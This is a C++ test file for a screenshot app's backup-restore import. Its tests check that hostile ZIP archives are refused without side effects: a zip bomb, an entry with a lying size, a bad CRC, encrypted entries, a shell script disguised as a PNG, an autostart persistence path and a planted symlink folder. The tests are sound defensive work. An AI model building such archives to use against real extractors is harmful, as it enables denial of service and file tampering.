                                                  entry("captures/fake.png", "#!/bin/sh\n"),
                                                  entry("captures/notes.txt", kPng),
                                                  entry("captures/clip.mp4", kMp4)}));
  OwnCapturesIn own(data_);
  auto answer = commit_backup_import({{"filePath", zip.string()}, {"capturesExtractFolder", home.string()}});
  ASSERT_TRUE(answer) << answer.error().message();
  for (const auto& [file, bytes] : users) EXPECT_EQ(testing::read_all(file), bytes) << file;
  EXPECT_FALSE(fs::exists(home / ".config/autostart/run.desktop"));
  const fs::path placed = home / import_folder_name(1);
  std::vector<std::string> found;
  // Walks the whole import folder, so an unexpected file at any depth would appear in the
  // comparison.
  for (const auto& item : fs::recursive_directory_iterator(placed)) {
    if (item.is_regular_file()) found.push_back(fs::relative(item.path(), placed).string());
  }
  std::sort(found.begin(), found.end());
  EXPECT_EQ(found, (std::vector<std::string>{"Shot.png", "clip.mp4"}));
  EXPECT_EQ(testing::read_all(placed / "Shot.png"), kPng + "archive");
  // The user's picture shares its name with a restored one, but ownership goes by the full path,
  // so it is not taken for the app's.
  EXPECT_FALSE(is_own_capture((home / "Shot.png").string()));
  EXPECT_EQ(app_state().current_settings.get().capture.customSavePath, placed.string());
}

// Each archive has one fault that must stop the whole import, even where another of its entries
// could be placed. Afterwards the stores, the user's folder and the data directory must look as
// they did before.
TEST_F(BackupRestoreTest, HostileArchivesWriteNothingAndChangeNothing) {
  const fs::path folder = dir_.path() / "restored";
  fs::create_directories(folder);
  std::ofstream(folder / "Shot.png", std::ios::binary) << kPng << "mine";
  // An archive's capture that the history does not list is skipped. Every name used below is
  // therefore listed, so that each case gets as far as the fault it is about.
  json named = json::array();
  for (const std::string& name : std::vector<std::string>{"a.png", "b.png", "e.png", "u.png", "l.png", "bomb.png",
                                                           "a.png/b.png", "long/" + std::string(300, 'n') + ".png",
                                                           "Shot.png"}) {
    named.push_back(entry_json(name));
  }
  const std::string document = document_text(json::object(), named);
  RawEntry encrypted = entry("captures/e.png", "x");
  // The lowest bit of the flags marks a ZIP entry as encrypted.
  encrypted.flags |= 1;
  RawEntry unknown = entry("captures/u.png", "x");
  unknown.method = 98;
  RawEntry lying = entry("captures/l.png", std::string(300'000, 'l'), 95);
  // The header declares 5 bytes while 300,000 come out, so the size has to be checked against what
  // is really unpacked.
  lying.size = 5;
  // Begins with the PNG signature, so that it is not simply left out for its content.
  const std::string bomb = kPng + std::string(120u << 20, '\0');  // 120 MiB of zeros: about 12 KiB as XZ
  // In "duplicate" both names reduce to a.png, because the doubled prefix is removed. In
  // "file-and-folder" a.png would have to be a file and a folder at once. The 300 letters of
  // "long-name" exceed the 255 bytes that common Linux file systems allow for a name, so that
  // failure comes from creating the file.
  const std::vector<std::pair<std::string, std::vector<RawEntry>>> cases = {
      {"duplicate", {entry("captures/a.png", kPng), entry("captures/captures/a.png", kPng)}},
      {"file-and-folder", {entry("captures/a.png", kPng), entry("captures/a.png/b.png", kPng)}},
      {"encrypted", {entry("captures/a.png", kPng), encrypted}},
      {"unknown-method", {entry("captures/a.png", kPng), unknown}},
      {"lying-size", {entry("captures/a.png", kPng), lying}},
      {"bad-crc", {entry("captures/a.png", kPng), [] {
                     RawEntry e = entry("captures/b.png", kPng, 8);
                     e.crc ^= 1;
                     return e;
                   }()}},
      {"bomb", {entry("captures/a.png", kPng), entry("captures/bomb.png", bomb, 95)}},
      // Fails only after other files were staged: the user's Shot.png stays its own.
      {"long-name", {entry("captures/Shot.png", kPng + "archive"), entry("captures/a.png", kPng),
                     entry("captures/long/" + std::string(300, 'n') + ".png", kPng)}},
  };
  // Taken once for all the cases, so that a change made by one cannot become the starting point of
  // the next.
  const Snapshot before = snapshot();
  for (const auto& [name, captures] : cases) {
    const fs::path zip = write(name + ".zip", archive(document, captures));
    expect_restore_failed(commit_backup_import({{"filePath", zip.string()}, {"capturesExtractFolder", folder.string()}}),
                          name);
    EXPECT_EQ(snapshot(), before) << name;
    // Counts everything in the folder, hidden names included, so a staging folder left behind
    // would make it 2.
    EXPECT_EQ(std::distance(fs::directory_iterator(folder), fs::directory_iterator()), 1) << name;  // only Shot.png
    EXPECT_EQ(testing::read_all(folder / "Shot.png"), kPng + "mine") << name;
    // A journal left here would make the next start try to finish an import that was refused.
    EXPECT_FALSE(fs::exists(data_ / kImportJournalName)) << name;
    EXPECT_FALSE(fs::exists(data_ / kStagedSettingsName)) << name;
  }
  // An extract folder that is refused, or none at all.
  fs::create_symlink(dir_.path(), dir_.path() / "planted");
  // The archive itself is fine, so the refusals below can only come from the folder.
  const fs::path zip = write("fine.zip", archive(document, {entry("captures/a.png", kPng)}));
  for (const std::string& bad : {std::string(""), std::string("relative"), (dir_.path() / "planted").string(),
                                 data_.string(), (data_ / "inside").string()}) {
    expect_restore_failed(commit_backup_import({{"filePath", zip.string()}, {"capturesExtractFolder", bad}}), bad);
    EXPECT_EQ(snapshot(), before) << bad;
  }
  // A refused folder must not have been created on the way to the refusal.
  EXPECT_FALSE(fs::exists(data_ / "inside"));
  EXPECT_FALSE(fs::exists(data_ / "a.png"));
}

// The manifest decides whether there are captures to place. It says no here although the archive
// holds one, so the import asks for no folder, and the save location does not change to a custom
// one.
TEST_F(BackupRestoreTest, ArchiveWithoutCapturesNeedsNoFolder) {
  const fs::path zip = write("nocap.zip", archive(document_text(json::object(), json::array()),
                                                  {entry("captures/a.png", "1")}, false));
  auto answer = commit_backup_import({{"filePath", zip.string()}});
  ASSERT_TRUE(answer) << answer.error().message();
  EXPECT_EQ(app_state().current_settings.get().capture.saveLocationMode, "pictures");
}

// A reset has to reach memory, both files and the listeners. Without a settings path it is refused
// with an error.
TEST_F(BackupRestoreTest, ResetLeavesDefaultsAndAnEmptyHistoryOnDisk) {
  // Both listeners append to one list, so the order of the events can be checked: the settings
  // come before the history.
  std::vector<std::string> names;
  testing::ScopedListener saved("settings-saved", [&](const std::string&) { names.push_back("settings-saved"); });
  testing::ScopedListener history_updated("capture-history-updated",
                                          [&](const std::string&) { names.push_back("capture-history-updated"); });
  auto answer = reset_settings_and_history();
  // Stopped here so that the second reset below adds nothing to the list.
  saved.stop();
  history_updated.stop();
  ASSERT_TRUE(answer) << answer.error().message();
  EXPECT_EQ(*answer, json({{"ok", true}}));
  EXPECT_EQ(app_state().current_settings.get(), app_settings_default());
  EXPECT_EQ(*load_settings_file(data_ / "settings.json"), app_settings_default());
  const auto history = load_capture_history(data_ / "capture-history.json");
  ASSERT_TRUE(history);
  EXPECT_EQ(history->schemaVersion, 6u);
  EXPECT_TRUE(history->entries.empty());
  EXPECT_EQ(names, (std::vector<std::string>{"settings-saved", "capture-history-updated"}));

  // Needs no undoing, as SetUp sets the path again for the next test.
  app_state().settings_path.set(std::nullopt);
  const auto refused = reset_settings_and_history();
  ASSERT_FALSE(refused);
  EXPECT_EQ(refused.error().message(), "Settings path not set");
}

}  // namespace
}  // namespace pixtrove

namespace pixtrove {
namespace {

// A history file the user made read-only fails the import's save after its commit:
// the answer says the next start completes it, memory keeps the old settings beside
// the old history, no success event is sent, and the start's finish then puts both
// new stores in place.
TEST_F(BackupRestoreTest, AnImportWhoseStoresCannotBeSavedCompletesAtTheNextStart) {
  // Changes the file's mode and not the folder's, so the import can still write its journal beside
  // it, which the next start depends on.
  fs::permissions(data_ / "capture-history.json", fs::perms::owner_read | fs::perms::group_read | fs::perms::others_read);
  const fs::path backup = write("late.json", document_text({{"capture", {{"imageQuality", 50}}}},
                                                           json::array({entry_json("/new/a.png"), entry_json("/new/b.png")})));
  int saved_events = 0;
  testing::ScopedListener saved("settings-saved", [&](const std::string&) { ++saved_events; });
  auto answer = commit_backup_import({{"filePath", backup.string()}});
  saved.stop();
  ASSERT_TRUE(answer) << answer.error().message();
  EXPECT_EQ((*answer)["error"], "completes_at_next_start");
  EXPECT_EQ((*answer)["ok"], false);
  EXPECT_FALSE((*answer)["detail"].get<std::string>().empty());
  // Memory must stay wholly old. The new settings beside the old history would be a mix that
  // neither the files nor the backup describe.
  EXPECT_EQ(app_state().current_settings.read([](const AppSettings& s) { return s.capture.imageQuality; }), 77u);
  EXPECT_EQ(app_state().history_entries.read([](const CaptureHistoryStore& h) { return h.entries[0]->path; }), "/keep/me.png");
  EXPECT_EQ(saved_events, 0);
  EXPECT_TRUE(fs::exists(data_ / kImportJournalName));
  // A second import would overwrite what the start is to finish: it waits too.
  const fs::path other = write("other.json", document_text({{"capture", {{"imageQuality", 20}}}}, json::array()));
  // This backup brings a quality of 20. The 50 found after the finish shows that it did not
  // replace the waiting import.
  auto second = commit_backup_import({{"filePath", other.string()}});
  ASSERT_TRUE(second);
  EXPECT_EQ((*second)["error"], "completes_at_next_start");

  // Stands in for the next start. The history file is still read-only at this point, so the finish
  // has to replace it despite its mode.
  finish_interrupted_import(data_);
  auto settings = load_settings_file(data_ / "settings.json");
  ASSERT_TRUE(settings);
  EXPECT_EQ(settings->capture.imageQuality, 50u);
  auto history = load_capture_history(data_ / "capture-history.json");
  ASSERT_TRUE(history);
  ASSERT_EQ(history->entries.size(), 2u);
  EXPECT_EQ(history->entries[0]->path, "/new/a.png");
  for (const auto& e : history->entries) EXPECT_EQ(e->importedFromBackup, true) << e->path;
  EXPECT_FALSE(fs::exists(data_ / kImportJournalName));
}

// The record of the folders backups set, in the data directory, for one test.
struct BackupSetFoldersIn {
  explicit BackupSetFoldersIn(const fs::path& data) { set_backup_set_folders_file(data / kBackupSetFoldersFileName); }
  // Process-wide like the record of own captures, and taken back for the same reason.
  ~BackupSetFoldersIn() { set_backup_set_folders_file(std::nullopt); }
};

// The settings part of a backup whose one effect is to send the screenshots to the given folder.
json custom_capture_folder(const std::string& folder) {
  return {{"capture", {{"saveLocationMode", "custom"}, {"customSavePath", folder}}}};
}
// The next start finishes the import: the backup's folder is the screenshots' and
// counts as set by the backup.
void expect_finished_with_the_backups_folder(const fs::path& data, const std::string& folder) {
  set_backup_set_folders_file(data / kBackupSetFoldersFileName);  // read afresh, as a start does
  finish_interrupted_import(data);
  auto settings = load_settings_file(data / "settings.json");
  ASSERT_TRUE(settings) << settings.error().message();
  EXPECT_EQ(settings->capture.customSavePath, folder);
  // Once for each section: the recordings take the screenshots' custom folder.
  EXPECT_EQ(folders_set_by_backup(*settings), std::vector<fs::path>(3, folder));
}

// Killed between noting the folder the backup sets and saving the settings: the old
// settings are still on disk, and the start that puts the backup's in place counts
// that folder as the backup's.
TEST_F(BackupRestoreTest, AnImportKilledBeforeItsSettingsAreSavedHasNotedTheBackupsFolders) {
  BackupSetFoldersIn record(data_);
  // This folder is not created, so the backup draws the warning about a missing folder. That is
  // why the import below is told that warnings are acknowledged.
  const std::string documents = (dir_.path() / "Documents").string();
  const fs::path backup = write("folders.json", document_text(custom_capture_folder(documents), json::array()));
  const std::string settings_before = settings_test::read_file(data_ / "settings.json");
  // The import runs in a child process because it is to be killed half way. What the child changes
  // in memory is lost with it, so the parent sees just what reached the disk, as a new start
  // would.
  const pid_t child = ::fork();
  ASSERT_GE(child, 0);
  if (child == 0) {
    // Armed in the child alone, so the finish that the parent runs later is not killed.
    arm_kill_point("import-noted");
    (void)commit_backup_import({{"filePath", backup.string()}, {"acknowledgedWarnings", true}});
    ::_exit(0);
  }
  int status = 0;
  ASSERT_EQ(::waitpid(child, &status, 0), child);
  // Proves that the kill point was reached: an import that ran through would let the child exit
  // with 0 and fail this check.
  ASSERT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL) << status;
  EXPECT_EQ(settings_test::read_file(data_ / "settings.json"), settings_before);
  // Before anything recovers: the note is on disk already, not left to the next start.
  const json noted = json::parse(settings_test::read_file(data_ / kBackupSetFoldersFileName), nullptr, false);
  // The parse was told not to throw, so a missing or half-written file gives a value that is no
  // object. The test for an object comes first because value() throws on anything else.
  EXPECT_EQ(noted.is_object() ? noted.value("capture", "") : "", documents) << noted;
  expect_finished_with_the_backups_folder(data_, documents);
}

// Settings that cannot be saved after the import noted its folders: the folder an
// earlier backup set, which this run keeps, still counts as that backup's; the start
// that completes the import counts the new one as the backup's.
TEST_F(BackupRestoreTest, AnImportWhoseSettingsCannotBeSavedKeepsTheEarlierBackupsFolder) {
  BackupSetFoldersIn record(data_);
  const std::string family = (dir_.path() / "Family").string(), documents = (dir_.path() / "Documents").string();
  const AppSettings before = app_state().current_settings.get();
  AppSettings earlier = before;
  earlier.capture.saveLocationMode = "custom";
  earlier.capture.customSavePath = family;
  // The record is made from the difference between two settings, so this notes Family as if an
  // earlier backup had just set it.
  note_folders_set_by_backup(before, earlier);
  app_state().current_settings.set(earlier);
  // Saved while the file can still be written; the next line makes it read-only for the import.
  ASSERT_TRUE(save_settings(data_ / "settings.json", earlier));
  fs::permissions(data_ / "settings.json", fs::perms::owner_read);
  const fs::path backup = write("folders.json", document_text(custom_capture_folder(documents), json::array()));
  auto answer = commit_backup_import({{"filePath", backup.string()}, {"acknowledgedWarnings", true}});
  ASSERT_TRUE(answer) << answer.error().message();
  EXPECT_EQ((*answer)["error"], "completes_at_next_start");
  EXPECT_EQ(app_state().current_settings.get().capture.customSavePath, family);
  EXPECT_EQ(folders_set_by_backup(app_state().current_settings.get()), std::vector<fs::path>{family});
  // Setting the file again makes the record be read from disk, which shows that the earlier folder
  // was kept there and not just in memory.
  set_backup_set_folders_file(data_ / kBackupSetFoldersFileName);
  EXPECT_EQ(folders_set_by_backup(earlier), std::vector<fs::path>{family});
  expect_finished_with_the_backups_folder(data_, documents);
}

// A history the next start would refuse loses the oldest thumbnails, just enough; one
// that does not fit without any is refused and nothing changes.
TEST_F(BackupRestoreTest, AHistoryBeyondTheReadersBoundIsTrimmedOrRefused) {
  // Nine thumbnails of 16 MiB make 144 MiB. The expected answer of 2 trimmed means that eight,
  // with the text of the entries, are too many, while seven, 112 MiB, fit.
  const std::size_t thumb = 16u << 20;
  json entries = json::array();
  for (int i = 0; i < 9; ++i) {
    json e = entry_json("/p/" + std::to_string(i) + ".png");
    e["thumbnailDataUrl"] = std::string(thumb, 'T');
    entries.push_back(std::move(e));
  }
  auto answer = commit_backup_import({{"filePath", write("big.json", document_text(json::object(), entries)).string()}});
  ASSERT_TRUE(answer) << answer.error().message();
  EXPECT_EQ(*answer, json({{"ok", true}, {"trimmedThumbnails", 2}}));
  auto history = load_capture_history(data_ / "capture-history.json");
  ASSERT_TRUE(history) << history.error().message();
  // All entries have the same creation time, so age goes by position: the list runs from newest to
  // oldest, and the thumbnails at index 7 and 8 are the ones that go.
  EXPECT_TRUE(history->entries[6]->thumbnailDataUrl.has_value());
  EXPECT_FALSE(history->entries[7]->thumbnailDataUrl.has_value());
  for (const auto& e : history->entries) EXPECT_EQ(e->importedFromBackup, true) << e->path;

  const Snapshot before = snapshot();
  json paths = json::array();
  // The path is written twice in each entry, as id and as path, so 600 entries take at least 600 ×
  // 2 × 120,000 = 144,000,000 bytes. With no thumbnails to drop, nothing can bring this below the
  // bound.
  for (int i = 0; i < 600; ++i) paths.push_back(entry_json("/p/" + std::string(120000, 'n') + std::to_string(i) + ".png"));
  auto refused = commit_backup_import({{"filePath", write("long.json", document_text(json::object(), paths)).string()}});
  ASSERT_TRUE(refused) << refused.error().message();
  // The answer names the store and its limit, so that the page can say what did not fit.
  EXPECT_EQ((*refused)["error"], "store_too_large");
  EXPECT_EQ((*refused)["store"], "history");
  EXPECT_EQ((*refused)["limitBytes"], kCaptureHistoryMaxFileBytes);
  EXPECT_EQ(snapshot(), before);
}

// A backup's history that would be exactly as large as the reader takes, were it not
// for the import's marks, loses its thumbnail: the marks count in the bound.
TEST_F(BackupRestoreTest, TheImportsMarksCountInTheHistorysBound) {
  json item = entry_json("/p/a.png");
  // An empty thumbnail makes the field's name and quotes part of the measured size, so the filler
  // added later counts byte for byte.
  item["thumbnailDataUrl"] = "";
  // Goes through the app's own reader and writer, so the measured size includes whatever fields
  // these add to the entry.
  auto unmarked = capture_entry_from_json(json::array({item}));
  ASSERT_TRUE(unmarked) << unmarked.error().message();
  CaptureHistoryStore store;
  store.entries.push_back(std::make_shared<const CaptureEntry>(unmarked->at(0)));
  // The bound less the measured size is exactly the room left, and the letter T needs no escaping.
  // Rendered without the mark, the history would fill the bound to the last byte, so the mark
  // alone pushes it over.
  item["thumbnailDataUrl"] = std::string(kCaptureHistoryMaxFileBytes - render_capture_history(store).size(), 'T');
  auto answer = commit_backup_import({{"filePath", write("edge.json", document_text(json::object(), json::array({item}))).string()}});
  ASSERT_TRUE(answer) << answer.error().message();
  EXPECT_EQ(*answer, json({{"ok", true}, {"trimmedThumbnails", 1}}));
  auto history = load_capture_history(data_ / "capture-history.json");
  ASSERT_TRUE(history) << history.error().message();
  EXPECT_EQ(history->entries.at(0)->importedFromBackup, true);
  // The entry itself survives with its mark; the thumbnail is what makes room.
  EXPECT_FALSE(history->entries.at(0)->thumbnailDataUrl.has_value());
}

}  // namespace
}  // namespace pixtrove
